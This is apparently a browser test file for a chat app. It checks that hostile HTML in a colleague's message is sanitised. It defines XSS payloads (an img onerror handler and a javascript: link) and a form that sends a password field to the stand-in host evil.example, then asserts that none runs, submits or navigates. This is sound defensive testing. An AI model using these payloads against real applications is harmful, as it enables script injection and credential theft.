import assert from "node:assert/strict";
import { button, dialog, gone, text, visible } from "./harness/app-steps";
import { browserTest } from "./harness/browser-test";
import {
  ANA,
  BRUNO,
  bubble,
  openChat,
  openChatHomeAs,
  openConversation,
  peerSends,
} from "./harness/chat-steps";
import { configValue } from "../server/config";
import { DEFAULT_SERVER_URL } from "./harness/env";
import { eventually } from "./harness/eventually";
import { defaultServer } from "./harness/stand-in-servers";

// What a colleague's message may hold: the conversation shows it sanitised and follows no link itself.

const IMG = `<img src="/nao-existe.png" onerror="window.__hostil = 'img'"> Foto do colega`;
const SCRIPT_LINK = `<a href="javascript:window.__hostil = 'link'">Abrir o link</a>`;
const FORM =
  `<form action="https://evil.example/roubar" method="get"><input name="senha" value="1">` +
  `<button type="submit">Entrar</button> Formulário do colega</form>`;
const FTP_LINK = `<a href="ftp://arquivos.zuvo.example/escala.pdf">Escala no FTP</a>`;
const ATTACHMENT_URL = `${DEFAULT_SERVER_URL}/upload/chat/relatorio%20final.pdf`;
const ATTACHMENT = `<a class="m-up" href="${ATTACHMENT_URL}" target="_blank"><i class="ic icon-attachment"></i> Arquivo </a>`;

/** The company's public website, as the build holds it. */
const PUBLIC_WEBSITE = configValue("ZUVO_PHOTO_BASE_URL") ?? "";

const hostile = (page: Parameters<typeof bubble>[0]) =>
  page.evaluate(() => (window as unknown as { __hostil?: unknown }).__hostil);

browserTest(
  "chat com colega hostil: nada da mensagem roda nem navega; o anexo vai ao abridor de endereços",
  async ({ page, context, consoleLines }) => {
    const evil: string[] = [];
    await context.route("https://evil.example/**", (route) => {
      evil.push(route.request().url());
      return route.abort();
    });
    await openChatHomeAs(page, ANA);
    await openChat(page, "Contatos");
    await openConversation(page, "Contatos", BRUNO.codigo);
    const address = page.url();

    // What is not a chat event of the service's is left alone, and the conversation goes on.
    await defaultServer.chatDeliver(ANA.codigo, "isto não é JSON {");
    await defaultServer.chatDeliver(ANA.codigo, { action: "message" });
    await defaultServer.chatDeliver(ANA.codigo, { action: "message", data: { msg: "Sem remetente" } });
    for (const msg of [IMG, SCRIPT_LINK, FORM, FTP_LINK, ATTACHMENT])
      await peerSends(BRUNO.codigo, ANA.codigo, msg);
    await visible(
      bubble(page, "Foto do colega"),
      bubble(page, "Abrir o link"),
      bubble(page, "Formulário do colega"),
      bubble(page, "Escala no FTP"),
      bubble(page, "Arquivo"),
    );
    assert.equal(await bubble(page, "Sem remetente").count(), 0);

    // The picture fails to load with no handler left on it; the form's controls are gone.
    const picture = bubble(page, "Foto do colega").locator("img");
    await eventually(async () =>
      assert.ok(await picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth === 0)),
    );
    assert.equal(await picture.getAttribute("onerror"), null);
    const form = bubble(page, "Formulário do colega");
    assert.equal(await form.locator("form, input, button").count(), 0, "o formulário ficou na mensagem");

    // A link whose address was taken out: "Link não suportado", pointing at the public website.
    await bubble(page, "Abrir o link").getByText("Abrir o link").click();
    const unsupported = dialog(page, "Link não suportado");
    await visible(
      unsupported,
      text(
        unsupported,
        "Esse link ainda não é suportado nessa plataforma, acesse o link em " + PUBLIC_WEBSITE,
      ),
    );
    await button(unsupported, "OK").click();
    await gone(unsupported);

    // An address the opener refuses: logged, nothing shown.
    await bubble(page, "Escala no FTP").getByText("Escala no FTP").click();
    await eventually(async () =>
      assert.ok(consoleLines.some((l) => l.includes("Could not launch ftp://arquivos.zuvo.example/….pdf"))),
    );
    assert.equal(await page.getByRole("dialog").filter({ visible: true }).count(), 0);

    // The attachment opens outside the app, at its address.
    const opened = context.waitForEvent("page");
    await bubble(page, "Arquivo").getByText("Arquivo").click();
    const popup = await opened;
    await popup.waitForURL(ATTACHMENT_URL);
    await popup.close();

    assert.equal(page.url(), address, "a página do app navegou");
    assert.equal(context.pages().length, 1);
    assert.equal(await hostile(page), undefined, "um trecho da mensagem rodou");
    assert.deepEqual(evil, [], "o app pediu o endereço do formulário");
  },
);
